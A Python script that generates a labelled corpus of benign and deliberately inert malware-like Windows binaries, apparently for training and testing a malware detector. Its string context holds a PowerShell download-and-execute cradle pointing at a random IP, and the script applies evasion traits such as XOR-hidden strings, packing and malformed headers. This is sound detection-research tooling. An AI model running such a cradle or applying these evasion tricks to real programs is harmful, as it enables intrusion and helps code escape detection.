#!/usr/bin/env python3
"""Generates the corpus's own programs: benign ones and inert malicious-like ones.

Each family is a template (a set of API groups, strings, blobs and layout
traits) from which many variants are drawn with a fixed seed and built with
the MinGW-w64 cross compilers (32- and 64-bit, C and C++, several
optimisation levels). The malicious-like programs carry only the STATIC
traits of malware: suspicious APIs are referenced but never called, strings
and blobs are data, and nothing in them implements injection, key capture,
downloading or the like. The files are never executed by anything here.

The traits that the two classes share on purpose: both are built by GCC with
GNU ld or by clang with lld, carry varied linker-version fields, use ANSI and
wide APIs, carry network, registry, password and download vocabulary, and a
share of both is packed by a real packer (upx). What sets the malicious-like
programs apart is the combination: which API groups are imported together,
with which strings, and what is hidden (XOR-encoded strings and blobs).

The open-source programs of oss.py are built here too, with the same
toolchains and packer.

Usage: generate.py WORK [--seed N] [--scale F] [-j N]
Writes WORK/files/gen/<benign|malicious>/<family>/*.exe|dll,
WORK/files/benign/oss/<project>/*, and WORK/gen-manifest.tsv (per file: the
template pieces used, toolchain, packing, and the groups of any embedded
program, so that evaluation can keep a held-out program out of training).
"""
import argparse
import base64
import io
import os
import random
import shutil
import struct
import subprocess
import sys
import zipfile
import zlib
from concurrent.futures import ThreadPoolExecutor

sys.path.insert(0, os.path.dirname(os.path.abspath(__file__)))
import templates as T  # noqa: E402
import toolchain  # noqa: E402
import oss  # noqa: E402

DEFAULT_SEED = 20261212

# family -> label, variant count, API groups always used, optional pool, string
# groups, blob kinds, and probabilities of layout traits.
FAMILIES = {
    # ---- benign ----
    "b-cli-tool": dict(label=0, n=110, apis=["fileio", "console"], pool=["sysinfo", "threads", "hashing", "enumfiles", "settings", "sockets", "procinfo", "http_update", "dynload", "inet_fetch", "shutdown"],
                       strings=["help", "formats", "urls"], blobs=["table", "none", "zlib", "zlib"], overlay=0.03, dll=0.15, gui=0.0),
    "b-gui-app": dict(label=0, n=110, apis=["gui", "settings"], pool=["fileio", "shellpath", "com", "version", "sysinfo", "sockets", "enumfiles", "hashing", "dynload", "threads", "clipboard", "protect", "autostart"],
                      strings=["gui", "config", "help", "urls"], blobs=["table", "zlib", "none", "zlib"], overlay=0.03, dll=0.15, gui=1.0),
    "b-service": dict(label=0, n=80, apis=["service", "threads"], pool=["fileio", "settings", "sysinfo", "sockets", "http_update", "procinfo", "enumfiles", "dynload", "shutdown", "protect", "inet_fetch"],
                      strings=["config", "formats", "help"], blobs=["table", "none", "zlib", "zlib"], overlay=0.0, dll=0.3, gui=0.3),
    "b-updater": dict(label=0, n=90, apis=["version"], pool=["http_update", "inet_fetch", "filedownload", "autostart", "shellpath", "fileio", "hashing", "settings", "threads", "sockets", "procinfo", "dynload", "shutdown"], pool_k=(2, 5),
                      strings=["urls", "config", "help"], blobs=["table", "zlib", "none", "zlib"], overlay=0.05, dll=0.2, gui=0.5),
    "b-plugin-dll": dict(label=0, n=110, apis=["threads"], pool=["fileio", "gui", "settings", "com", "sysinfo", "hashing", "sockets", "dynload", "procinfo", "enumfiles", "clipboard", "inet_fetch"],
                         strings=["formats", "config"], blobs=["table", "zlib", "none", "zlib"], overlay=0.0, dll=1.0, gui=0.0),
    "b-installer": dict(label=0, n=90, apis=["fileio", "shellpath", "settings"], pool=["gui", "com", "version", "enumfiles", "threads", "dynload", "http_update", "hashing", "service", "autostart", "filedownload", "shutdown", "inet_fetch"],
                        strings=["installer", "gui", "urls"], blobs=["zlib", "table", "embedded_pe", "zlib"], overlay=0.85,
                        overlay_pe=0.5, dll=0.1, gui=0.8),
    "b-hash-util": dict(label=0, n=80, apis=["hashing", "enumfiles", "fileio"], pool=["console", "threads", "sysinfo", "shellpath", "settings", "dynload", "gui", "protect"],
                        strings=["help", "formats"], blobs=["table", "zlib", "none"], overlay=0.0, dll=0.25, gui=0.2),
    "b-proc-tool": dict(label=0, n=90, apis=["procinfo", "console"], pool=["gui", "sysinfo", "threads", "version", "fileio", "sockets", "enumfiles", "dynload", "service", "debugger", "shutdown"],
                        strings=["help", "formats", "gui"], blobs=["table", "none", "zlib"], overlay=0.0, dll=0.15, gui=0.4),
    "b-net-client": dict(label=0, n=90, apis=["sockets"], pool=["console", "threads", "fileio", "settings", "http_update", "gui", "procinfo", "dynload", "inet_fetch", "filedownload"],
                         strings=["help", "formats", "urls"], blobs=["table", "zlib", "none"], overlay=0.0, dll=0.2, gui=0.2),
    "b-media-app": dict(label=0, n=80, apis=["gui", "fileio"], pool=["threads", "com", "sysinfo", "shellpath", "http_update", "enumfiles", "dynload", "sockets", "clipboard", "inet_fetch"],
                        strings=["gui", "formats", "config", "urls"], blobs=["table", "zlib", "none", "zlib"], overlay=0.05, dll=0.2, gui=1.0),
    "b-cpp-app": dict(label=0, n=80, cpp=True, apis=["fileio", "console"], pool=["threads", "settings", "sysinfo", "gui", "sockets", "procinfo", "hashing", "http_update", "enumfiles", "dynload", "autostart", "protect", "debugger"],
                      strings=["help", "formats", "config"], blobs=["table", "none", "zlib"], overlay=0.02, dll=0.2, gui=0.3),
    # ---- malicious-like (inert) ----
    "m-injector": dict(label=1, n=130, apis=["injection"], pool=["dynresolve", "privilege", "antidebug", "persistence", "fileio", "sysinfo", "threads", "gui", "console", "settings", "com", "version", "shellpath", "hashing"],
                       strings=["inject", "mutex", "evasion"], blobs=["random", "xor", "none", "zlib"], overlay=0.15, dll=0.2, gui=0.5),
    "m-keylogger": dict(label=1, n=120, apis=["keylogging"], pool=["persistence", "backdoor", "download_exec", "fileio", "sysinfo", "threads", "gui", "console", "settings", "com", "version", "shellpath", "hashing"],
                        strings=["keylog", "runkey", "urls"], blobs=["random", "xor", "none", "zlib"], overlay=0.1, dll=0.2, gui=0.7),
    "m-persistence": dict(label=1, n=120, apis=["persistence"], pool=["dynresolve", "antidebug", "download_exec", "privilege", "fileio", "sysinfo", "threads", "gui", "console", "settings", "com", "version", "shellpath", "hashing"],
                          strings=["runkey", "powershell", "mutex"], blobs=["random", "xor", "none", "zlib"], overlay=0.15, dll=0.1, gui=0.6),
    "m-downloader": dict(label=1, n=130, apis=["download_exec"], pool=["persistence", "antidebug", "dynresolve", "sysinfo", "fileio", "threads", "gui", "console", "settings", "com", "version", "shellpath", "hashing"],
                         strings=["urls", "ips", "powershell"], blobs=["random", "xor", "none", "zlib"], overlay=0.15, dll=0.1, gui=0.6),
    "m-evasive": dict(label=1, n=120, apis=["antidebug", "dynresolve"], pool=["injection", "persistence", "privilege", "procinfo", "fileio", "sysinfo", "threads", "gui", "console", "settings", "com", "version", "shellpath", "hashing"],
                      strings=["evasion", "mutex", "inject"], blobs=["random", "xor", "zlib", "none"], overlay=0.2, dll=0.2, gui=0.5),
    "m-ransom": dict(label=1, n=120, apis=["ransom", "enumfiles"], pool=["privilege", "persistence", "antidebug", "dynresolve", "fileio", "sysinfo", "threads", "gui", "console", "settings", "com", "version", "shellpath", "hashing"],
                     strings=["ransom", "powershell", "mutex"], blobs=["random", "xor", "zlib", "none"], overlay=0.1, dll=0.0, gui=0.5),
    "m-backdoor": dict(label=1, n=120, apis=["backdoor"], pool=["persistence", "antidebug", "injection", "privilege", "fileio", "sysinfo", "threads", "gui", "console", "settings", "com", "version", "shellpath", "hashing"],
                       strings=["ips", "urls", "powershell", "mutex"], blobs=["random", "xor", "none", "zlib"], overlay=0.1, dll=0.2, gui=0.5),
    "m-stealer": dict(label=1, n=120, apis=["stealer"], pool=["download_exec", "backdoor", "antidebug", "dynresolve", "fileio", "sysinfo", "threads", "gui", "console", "settings", "com", "version", "shellpath", "hashing"],
                      strings=["stealer", "urls", "mutex"], blobs=["random", "xor", "none", "zlib"], overlay=0.1, dll=0.1, gui=0.6),
    "m-dropper": dict(label=1, n=110, apis=["dynresolve", "persistence"], pool=["antidebug", "download_exec", "injection", "fileio", "sysinfo", "threads", "gui", "console", "settings", "com", "version", "shellpath", "hashing"],
                      strings=["runkey", "powershell", "evasion"], blobs=["random", "embedded_pe"], overlay=0.7,
                      overlay_pe=0.6, dll=0.0, gui=0.7),
    "m-odd-header": dict(label=1, n=110, apis=["dynresolve"], pool=["injection", "antidebug", "persistence", "download_exec", "keylogging", "fileio", "sysinfo", "threads", "gui", "console", "settings", "com", "version", "shellpath", "hashing"],
                         strings=["evasion", "urls", "runkey"], blobs=["random", "xor", "zlib", "none"], overlay=0.3, dll=0.1, gui=0.5,
                         odd=0.9),
    "m-mixed": dict(label=1, n=130, cpp_p=0.3, apis=[], pool=["injection", "keylogging", "persistence", "download_exec",
                                                             "antidebug", "ransom", "backdoor", "stealer", "privilege",
                                                             "fileio", "gui", "sysinfo", "threads"],
                    pool_k=(3, 6), strings=["runkey", "powershell", "urls", "ips", "evasion", "stealer", "mutex", "help"],
                    strings_k=(2, 5), blobs=["random", "xor", "zlib", "none"], overlay=0.2, dll=0.15, gui=0.5),
}

# String tables that either class may add to its own: the benign ones get the
# vocabulary of real tools, the malicious-like ones a benign-looking cover.
STRINGS_OPT = {0: (["netcfg", "oids", "admin", "autorun", "ua"], 0.5),
               1: (["help", "gui", "config", "oids", "ua", "netcfg"], 0.4)}
CLANG_SHARE = 0.3       # C programs built by clang + lld instead of GCC + ld
PACK_SHARE = 0.12       # programs of either class packed by upx
RELINK_SHARE = 0.5      # programs whose linker-version fields are rewritten
LINKER_VERSIONS = [(2, 40), (2, 38), (2, 35), (2, 31), (2, 25), (14, 0), (14, 16), (14, 29),
                   (14, 36), (11, 0), (9, 0), (6, 0), (8, 0), (10, 0)]
CHARSET_FLIP = {0: 0.35, 1: 0.4}  # benign programs using ANSI names, malicious-like using wide
HIDE_SHARE = 0.35       # malicious-like programs whose own strings are XOR-encoded

VENDORS = ["Northwind Tools", "Bluefield Software", "Larkspur Labs", "Quillon Systems", "Tessel Apps",
           "Oakridge Data", "Meridian Utilities", "Cobalt Creek", "Fernhill Studio", "Granite Peak Soft"]
WORDS = ["sync", "view", "pack", "note", "shell", "report", "image", "audio", "backup", "convert", "clip",
         "trace", "scan", "merge", "index", "print", "mail", "chart", "stock", "tiles", "host", "agent",
         "panel", "probe", "gate", "core", "svc", "helper", "mgr", "loader", "update", "tray"]
EXPORT_NAMES = ["PluginInit", "PluginShutdown", "GetVersionInfo", "CreateInstance", "DllRegisterServer",
                "DllUnregisterServer", "Configure", "ProcessBuffer", "OpenSession", "CloseSession", "Render",
                "SetOption", "GetLastErrorText", "Initialize", "Run", "Start", "ServiceMain", "EntryPoint"]
SECTION_NAMES_ODD = [".text1", ".xdata0", "CODE", "DATA", ".pk", ".vmp0", ".aspack", ".adata", ".ndata", ".crt1",
                     ".enigma1", ".themida", ".boot", ".init0", "", ".\x01x"]


def c_escape(s):
    out = []
    for ch in s.encode("utf-8"):
        if ch in (0x5C, 0x22):
            out.append("\\" + chr(ch))
        elif 0x20 <= ch < 0x7F and ch != 0x3F:  # '?' escaped to avoid trigraphs
            out.append(chr(ch))
        else:
            out.append("\\%03o" % ch)
    return '"' + "".join(out) + '"'


def make_ctx(rng):
    name = rng.choice(WORDS) + rng.choice(WORDS)
    vendor = rng.choice(VENDORS)
    ip = "%d.%d.%d.%d" % (rng.randint(11, 223), rng.randint(0, 255), rng.randint(0, 255), rng.randint(1, 254))
    b64 = base64.b64encode(("IEX (New-Object Net.WebClient).DownloadString('http://%s/%s')" % (ip, name))
                           .encode("utf-16-le")).decode()
    return dict(name=name, vendor=vendor, vdom=vendor.split()[0].lower() + rng.choice([".com", ".net", ".io"]),
                ver="%d.%d.%d" % (rng.randint(1, 12), rng.randint(0, 20), rng.randint(0, 999)),
                year=rng.randint(2012, 2025), ip=ip, port=rng.choice([80, 443, 8080, 8443, 1604, 5552, 7777, 9001]),
                dom="".join(rng.choice("abcdefghijklmnopqrstuvwxyz") for _ in range(rng.randint(6, 14)))
                + rng.choice([".xyz", ".top", ".ru", ".biz", ".info", ".com"]),
                onion="".join(rng.choice("abcdefghijklmnopqrstuvwxyz234567") for _ in range(16)),
                amt=rng.choice(["0.05", "0.1", "0.5", "1.2"]),
                btc="bc1q" + "".join(rng.choice("023456789acdefghjklmnpqrstuvwxyz") for _ in range(38)),
                ext=rng.choice(["locked", "crypt", "enc", "pay"]) + str(rng.randint(0, 99)),
                hexid="".join(rng.choice("0123456789ABCDEF") for _ in range(16)), b64=b64)


def rand_text(rng, n):
    words = WORDS + ["the", "of", "data", "file", "value", "record", "table", "user", "window", "error", "ok"]
    out = []
    size = 0
    while size < n:
        w = rng.choice(words)
        out.append(w)
        size += len(w) + 1
    return " ".join(out).encode()[:n]


def embed_program(rng, label, prev_pes, donors):
    """Another generated program as data: droppers store it plain, XORed or
    compressed, installers plain or compressed. The donor is recorded."""
    path = rng.choice(prev_pes)
    donors.append(path)
    data = open(path, "rb").read()
    r = rng.random()
    if label == 1 and r < 1 / 3:
        k = rng.randint(1, 255)
        return bytes(b ^ k for b in data)
    if r < 2 / 3:
        return zlib.compress(data, 9)
    return data


def make_blob(rng, kind, ctx, prev_pes, label, donors):
    if kind == "random":
        return rng.randbytes(rng.choice([1024, 4096, 16384, 65536, 131072, 262144]) + rng.randint(0, 4095))
    if kind == "xor":
        key = rng.randbytes(rng.randint(1, 16))
        plain = rand_text(rng, rng.randint(2048, 100000))
        return bytes(b ^ key[i % len(key)] for i, b in enumerate(plain))
    if kind == "zlib":
        return zlib.compress(rand_text(rng, rng.randint(8192, 400000)), 9)
    if kind == "table":
        n = rng.randint(256, 20000)
        step = rng.randint(1, 97)
        return b"".join(struct.pack("<i", (i * step) % 65536 - 32768) for i in range(n))
    if kind == "embedded_pe" and prev_pes:
        return embed_program(rng, label, prev_pes, donors)
    return b""


def build_source(rng, fam, ctx, blob_path, blob_section, is_dll, use_cpp, meta):
    label = fam["label"]
    groups = list(fam.get("apis", []))
    pool = fam.get("pool", [])
    kmin, kmax = fam.get("pool_k", (0, min(4, len(pool))))
    groups += rng.sample(pool, rng.randint(kmin, min(kmax, len(pool))))
    groups = list(dict.fromkeys(groups))
    # The WinINet and WinHTTP headers cannot be included together.
    if T.WININET_GROUPS & set(groups) and "http_update" in groups:
        groups.remove("http_update")
    flip = rng.random() < CHARSET_FLIP[label]
    rename = (T.wide_name if label == 1 else T.ansi_name) if flip else (lambda f: f)
    meta["apis"] = groups
    meta["charset"] = ("wide" if label == 1 else "ansi") if flip else "native"
    parts = [T.HEADERS]
    if T.WININET_GROUPS & set(groups):
        parts.append("#include <wininet.h>\n")
    if "http_update" in groups:
        parts.append("#include <winhttp.h>\n")
    if use_cpp:
        parts.append("#include <string>\n#include <vector>\n#include <map>\n#include <algorithm>\n")
    parts.append("static void* volatile g_sink;\nstatic volatile int g_flag;\n")
    touches = []
    for gi, g in enumerate(groups):
        funcs = T.API_GROUPS[g]
        chosen = sorted(rng.sample(funcs, max(1, int(len(funcs) * rng.uniform(0.5, 1.0)))), key=funcs.index)
        chosen = list(dict.fromkeys(rename(f) for f in chosen))
        body = "".join("    g_sink = (void*)&%s;\n" % f for f in chosen)
        parts.append("static void touch_%d(void) {\n%s}\n" % (gi, body))
        touches.append("touch_%d();" % gi)
    # strings
    sgroups = list(fam.get("strings", []))
    if "strings_k" in fam:
        a, b = fam["strings_k"]
        sgroups = rng.sample(sgroups, rng.randint(a, min(b, len(sgroups))))
    table = T.MAL_STRINGS if label == 1 else T.BENIGN_STRINGS
    opt_groups, opt_p = STRINGS_OPT[label]
    extra = [g for g in opt_groups if rng.random() < opt_p and g not in sgroups]
    meta["strings"] = ["%s/%s" % ("mal" if (label == 1 and sg in T.MAL_STRINGS) else "ben", sg)
                       for sg in sgroups + extra]
    strs = []
    own = []
    for sg in sgroups + extra:
        src = table.get(sg) or T.BENIGN_STRINGS.get(sg) or T.MAL_STRINGS.get(sg)
        picked = rng.sample(src, max(1, int(len(src) * rng.uniform(0.4, 1.0))))
        strs += picked
        own += [label == 1 and sg in T.MAL_STRINGS] * len(picked)
    # benign-looking text in every program, so strings alone do not decide
    fmts = rng.sample(T.BENIGN_STRINGS["formats"], rng.randint(1, 4))
    strs += fmts
    own += [False] * len(fmts)
    # what the malicious-like programs hide: their own strings, XOR-encoded
    hide_key = rng.randint(1, 255) if label == 1 and rng.random() < HIDE_SHARE else 0
    meta["hidden"] = int(hide_key != 0)
    wide = rng.random() < 0.4
    for si, s in enumerate(strs):
        text = s.format(**ctx)
        if hide_key and own[si]:
            enc = bytes(b ^ hide_key for b in text.encode("utf-8") + b"\0")
            parts.append("__attribute__((used)) static const unsigned char s_%d[] = {%s};\n"
                         % (si, ",".join("%d" % b for b in enc)))
        elif wide and rng.random() < 0.5:
            parts.append("__attribute__((used)) static const wchar_t s_%d[] = L%s;\n" % (si, c_escape(text)))
        else:
            parts.append("__attribute__((used)) static const char s_%d[] = %s;\n" % (si, c_escape(text)))
    if blob_path:
        flags = '\\"dr\\"' if blob_section == ".rdata" else '\\"dw\\"'
        parts.append('__asm__(".section %s,%s\\n.balign 16\\n.globl g_blob\\ng_blob:\\n.incbin \\"%s\\"\\n'
                     '.globl g_blob_end\\ng_blob_end:\\n.text\\n");\n' % (blob_section, flags, blob_path))
        parts.append("extern const unsigned char g_blob[] __asm__(\"g_blob\");\n")
    # working code
    fillers = rng.sample(T.FILLER_FUNCS, rng.randint(2, len(T.FILLER_FUNCS)))
    for fi, f in enumerate(fillers):
        code = f.format(fn="work_%d" % fi, k=rng.randint(0, 1000))
        code = code.replace("static ", "__attribute__((used, noinline)) static ", 1) if code.startswith("static ") \
            else code.replace("\nstatic ", "\n__attribute__((used, noinline)) static ", 1)
        parts.append(code + "\n")
    if use_cpp:
        parts.append("""static size_t cpp_work(int argc, char** argv) {
    std::vector<std::string> items;
    std::map<std::string, int> counts;
    for (int i = 0; i < argc; ++i) { items.emplace_back(argv[i]); ++counts[items.back()]; }
    std::sort(items.begin(), items.end());
    return items.size() + counts.size();
}
""")
    magic = 0x7FFF0000 + rng.randint(1, 0xFFFF)
    guard = "if (argc == %d && g_flag == %d) { %s }" % (magic, rng.randint(2, 999), " ".join(touches))
    blob_use = "if (argc == %d) printf(\"%%p\\n\", (const void*)g_blob);" % (magic + 1) if blob_path else ""
    str_use = ""
    if strs:
        str_use = "if (argc == %d) printf(\"%%p\\n\", (const void*)s_0);" % (magic + 2)
    cpp_use = "if (argc > 3) printf(\"%u\\n\", (unsigned)cpp_work(argc, argv));" if use_cpp else ""
    body = """    unsigned long long t = (unsigned long long)GetTickCount();
    %s
    %s
    %s
    %s
    if (argc > 1) printf("%%s: %%llu\\n", argv[1], t);
    return 0;
""" % (guard, blob_use, str_use, cpp_use)
    if is_dll:
        exports = sorted(rng.sample(EXPORT_NAMES, rng.randint(1, 6)))
        for e in exports:
            parts.append('extern "C" ' if use_cpp else "")
            parts.append("__declspec(dllexport) int %s(int a) { return a * %d + (int)g_flag; }\n"
                         % (e, rng.randint(2, 99)))
        parts.append("static int run_main(int argc, char** argv) {\n%s}\n" % body)
        parts.append("BOOL WINAPI DllMain(HINSTANCE h, DWORD reason, LPVOID r) {\n"
                     "    (void)h; (void)r;\n"
                     "    if (reason == 0x7FFFFFF0u) run_main((int)reason, 0);\n"
                     "    return TRUE;\n}\n")
    else:
        parts.append("int main(int argc, char** argv) {\n%s}\n" % body)
    return "".join(parts)


# ---- post-link header edits (the files are data; nothing is run) ----

def pe_layout(data):
    e_lfanew = struct.unpack_from("<I", data, 0x3C)[0]
    nsec = struct.unpack_from("<H", data, e_lfanew + 6)[0]
    opt_size = struct.unpack_from("<H", data, e_lfanew + 20)[0]
    opt = e_lfanew + 24
    sec = opt + opt_size
    return e_lfanew, nsec, opt, sec


def patch_pe(data, rng, label, fam, odd, relink):
    data = bytearray(data)
    e_lfanew, nsec, opt, sec = pe_layout(data)
    # timestamp: mostly plausible build dates, sometimes zero or absurd
    r = rng.random()
    if odd and r < 0.5:
        ts = rng.choice([0, 0xFFFFFFFF, rng.randint(0x80000000, 0xF0000000), rng.randint(1, 0x2000000)])
    elif r < 0.85:
        ts = rng.randint(1325376000, 1764547200)  # 2012 .. 2025
    else:
        ts = 0
    struct.pack_into("<I", data, e_lfanew + 8, ts)
    # linker-version fields of other toolchains, in both classes alike
    if relink:
        data[opt + 2], data[opt + 3] = relink
    size_of_image = struct.unpack_from("<I", data, opt + 56)[0]
    wx_p = 0.03 if label == 0 else (0.85 if odd else 0.25)
    if rng.random() < wx_p:
        i = rng.randrange(nsec)
        off = sec + 40 * i + 36
        ch = struct.unpack_from("<I", data, off)[0]
        struct.pack_into("<I", data, off, ch | 0xE0000000)
    if odd:
        if rng.random() < 0.6:
            # entry point outside every section: past the image or inside the headers
            ep = rng.choice([size_of_image + rng.randint(1, 64) * 0x1000, rng.randint(0x10, 0x3FF)])
            struct.pack_into("<I", data, opt + 16, ep)
        if rng.random() < 0.5:
            i = rng.randrange(nsec)
            data[sec + 40 * i: sec + 40 * i + 8] = rng.choice(SECTION_NAMES_ODD).encode("latin-1")[:8].ljust(8, b"\0")
        if rng.random() < 0.3:
            struct.pack_into("<I", data, opt + 64, rng.randint(1, 0xFFFFFFFF))  # bogus checksum
        if rng.random() < 0.3:
            # operating-system versions nobody ships
            struct.pack_into("<H", data, opt + 40, rng.randint(0, 65535))
    elif label == 0 and rng.random() < 0.05:
        i = rng.randrange(nsec)
        data[sec + 40 * i: sec + 40 * i + 8] = rng.choice([".text", ".code", ".rdata2", ".orpc", ".gfids"]).encode()[:8].ljust(8, b"\0")
    return bytes(data)


def make_overlay(rng, label, fam, ctx, prev_pes, donors):
    if fam.get("overlay_pe") and prev_pes and rng.random() < fam["overlay_pe"]:
        return embed_program(rng, label, prev_pes, donors)
    if label == 0:
        if fam.get("name") == "b-installer" or rng.random() < 0.5:
            buf = io.BytesIO()
            with zipfile.ZipFile(buf, "w", zipfile.ZIP_DEFLATED) as z:
                for k in range(rng.randint(2, 12)):
                    zi = zipfile.ZipInfo("%s/file%02d.%s" % (ctx["name"], k, rng.choice(["txt", "dat", "cfg", "xml"])),
                                         date_time=(2020, 1, 1, 0, 0, 0))
                    z.writestr(zi, rand_text(rng, rng.randint(500, 60000)))
            return buf.getvalue()
        return rand_text(rng, rng.randint(512, 20000))
    return rng.randbytes(rng.randint(1024, 200000))


def compile_one(job):
    src_path, out_path, cmd, cwd = job
    r = subprocess.run(cmd, cwd=cwd, capture_output=True, text=True)
    if r.returncode != 0:
        return (out_path, r.stderr[-2000:])
    return (out_path, None)


def plan_variant(work, fname, fam, i, seed, prev_pes):
    rng = random.Random("%d:%s:%d" % (seed, fname, i))
    ctx = make_ctx(rng)
    label = fam["label"]
    is_dll = rng.random() < fam.get("dll", 0.0)
    use_cpp = fam.get("cpp", False) or rng.random() < fam.get("cpp_p", 0.0)
    arch = rng.choice(["x86_64", "i686"])
    bdir = os.path.join(work, "gen-build", fname, "%04d" % i)
    os.makedirs(bdir, exist_ok=True)
    blob_path = None
    blob_section = ".rdata"
    donors = []
    meta = {}
    kind = rng.choice(fam["blobs"])
    blob = make_blob(rng, kind, ctx, prev_pes, label, donors)
    if blob:
        with open(os.path.join(bdir, "blob.bin"), "wb") as f:
            f.write(blob)
        blob_path = "blob.bin"
        # section names say nothing about the class; the content does
        blob_section = rng.choice([".rdata", ".rdata", ".data", ".rsrc1",
                                   ".tables", ".enc"])
    src = build_source(rng, fam, ctx, blob_path, blob_section, is_dll, use_cpp, meta)
    ext = "cpp" if use_cpp else "c"
    with open(os.path.join(bdir, "prog." + ext), "w") as f:
        f.write(src)
    clang = not use_cpp and rng.random() < CLANG_SHARE
    opt = rng.choice(["-O0", "-O1", "-O2", "-Os", "-O2", "-O3"])
    out_name = "%s-%04d.%s" % (fname, i, "dll" if is_dll else "exe")
    out_dir = os.path.join(work, "files", "gen", "benign" if label == 0 else "malicious", fname)
    os.makedirs(out_dir, exist_ok=True)
    cmd = toolchain.compiler_cmd(arch, use_cpp, clang) + [
        opt, "-w", "-fno-ident" if rng.random() < 0.5 else "-g0", "prog." + ext, "-o", "raw.bin",
        "-Wl,--no-insert-timestamp", "-ffile-prefix-map=%s=." % bdir]
    if rng.random() < 0.7:
        cmd.append("-s")
    if is_dll:
        cmd.append("-shared")
    if rng.random() < fam.get("gui", 0.0) and not is_dll:
        cmd.append("-mwindows")
    if use_cpp:
        cmd += ["-static-libstdc++", "-static-libgcc"]
    elif rng.random() < 0.5:
        cmd.append("-static-libgcc")
    if rng.random() < 0.3 and not use_cpp:
        cmd.append("-fno-asynchronous-unwind-tables")
    cmd += T.LINK_LIBS
    relink = rng.choice(LINKER_VERSIONS) if rng.random() < RELINK_SHARE else None
    pack = rng.random() < PACK_SHARE
    pack_level = rng.choice(["-1", "-5", "-9", "--best"])
    meta.update(toolchain="clang" if clang else "gcc", arch=arch)
    post = dict(rng_state=rng.getstate(), label=label, odd=rng.random() < fam.get("odd", 0.0),
                ctx=ctx, overlay=rng.random() < fam.get("overlay", 0.0), relink=relink, pack=pack,
                pack_level=pack_level, donors=donors, meta=meta)
    return (os.path.join(bdir, "prog." + ext), os.path.join(out_dir, out_name), cmd, bdir), post


def finish_variant(work, job, post, fname, fam, prev_pes):
    _, out_path, _, bdir = job
    rng = random.Random()
    rng.setstate(post["rng_state"])
    raw = os.path.join(bdir, "raw.bin")
    # packing first, as a packer runs on the linked program; the header
    # edits and the overlay come after, as for the unpacked ones
    packed = post["pack"] and toolchain.upx_pack(work, raw, os.path.join(bdir, "packed.bin"), post["pack_level"])
    if packed:
        os.replace(os.path.join(bdir, "packed.bin"), raw)
    data = open(raw, "rb").read()
    data = patch_pe(data, rng, post["label"], fam, post["odd"], post["relink"])
    if post["overlay"]:
        fam2 = dict(fam, name=fname)
        data += make_overlay(rng, post["label"], fam2, post["ctx"], prev_pes, post["donors"])
    with open(out_path, "wb") as f:
        f.write(data)
    os.remove(raw)
    m = post["meta"]
    return dict(m, packed=int(bool(packed)), relink="%d.%d" % post["relink"] if post["relink"] else "",
                donors=post["donors"])


def run_phase(work, names, seed, scale, jobs, prev, log):
    plans = []
    for fname in names:
        fam = FAMILIES[fname]
        prev_pes = prev.get(fam["label"], [])
        n = max(1, int(round(fam["n"] * scale)))
        for i in range(n):
            plans.append((fname, fam, plan_variant(work, fname, fam, i, seed, prev_pes), prev_pes))
    with ThreadPoolExecutor(max_workers=jobs) as ex:
        results = list(ex.map(compile_one, [p[2][0] for p in plans]))
    built = []
    for (fname, fam, (job, post), prev_pes), (out_path, err) in zip(plans, results):
        if err:
            log.write("FAIL %s\n%s\n" % (out_path, err))
            continue
        meta = finish_variant(work, job, post, fname, fam, prev_pes)
        built.append((fam["label"], out_path, "gen:" + fname, meta))
    return built


def run_oss(work, seed, scale, jobs, log):
    planned = oss.plan(work, seed, scale)
    with ThreadPoolExecutor(max_workers=jobs) as ex:
        results = list(ex.map(compile_one, [j for j, _ in planned]))
    built = []
    for (job, post), (out_path, err) in zip(planned, results):
        if err:
            log.write("FAIL %s\n%s\n" % (out_path, err))
            continue
        packed = oss.finish(work, job, post, PACK_SHARE)
        project = os.path.basename(os.path.dirname(out_path))
        built.append((0, out_path, "oss:" + project,
                      dict(apis=[], strings=[], toolchain="clang" if job[2][0] == "clang-14" else "gcc",
                           packed=int(packed), relink="", donors=[], hidden=0, charset="native")))
    return built


def main():
    ap = argparse.ArgumentParser()
    ap.add_argument("work")
    ap.add_argument("--seed", type=int, default=DEFAULT_SEED)
    ap.add_argument("--scale", type=float, default=1.0)
    ap.add_argument("-j", type=int, default=os.cpu_count() or 4)
    a = ap.parse_args()
    work = os.path.abspath(a.work)
    os.makedirs(work, exist_ok=True)
    toolchain.check_upx(work)
    for d in ("gen-build", "oss-build", os.path.join("files", "gen"), os.path.join("files", "benign", "oss")):
        shutil.rmtree(os.path.join(work, d), ignore_errors=True)
    # programs that embed other programs are built after those
    embedders = ("m-dropper", "b-installer")
    plain = [f for f in FAMILIES if f not in embedders]
    with open(os.path.join(work, "generate.log"), "w") as log:
        built = run_phase(work, plain, a.seed, a.scale, a.j, {}, log)
        prev = {0: sorted(p for l, p, _, _ in built if l == 0), 1: sorted(p for l, p, _, _ in built if l == 1)}
        built += run_phase(work, list(embedders), a.seed, a.scale, a.j, prev, log)
        built += run_oss(work, a.seed, a.scale, a.j, log)
        counts = {}
        for l, p, src, _ in built:
            counts[src] = counts.get(src, 0) + 1
        for src in sorted(counts):
            log.write("built\t%s\t%d\n" % (src, counts[src]))
    group_of = {p: src for _, p, src, _ in built}
    with open(os.path.join(work, "gen-manifest.tsv"), "w") as f:
        f.write("path\tsource\tapis\tstrings\ttoolchain\tpacked\trelink\tcharset\thidden\tembeds\tembedded_paths\n")
        for _, p, src, m in sorted(built, key=lambda b: b[1]):
            f.write("%s\t%s\t%s\t%s\t%s\t%d\t%s\t%s\t%d\t%s\t%s\n" % (
                p, src, ",".join(m["apis"]), ",".join(m["strings"]), m["toolchain"], m["packed"],
                m["relink"], m["charset"], m["hidden"], ",".join(sorted({group_of[d] for d in m["donors"]})),
                ",".join(sorted(set(m["donors"])))))
    print("generate: %d programs built" % len(built))
    return 0


if __name__ == "__main__":
    sys.exit(main())
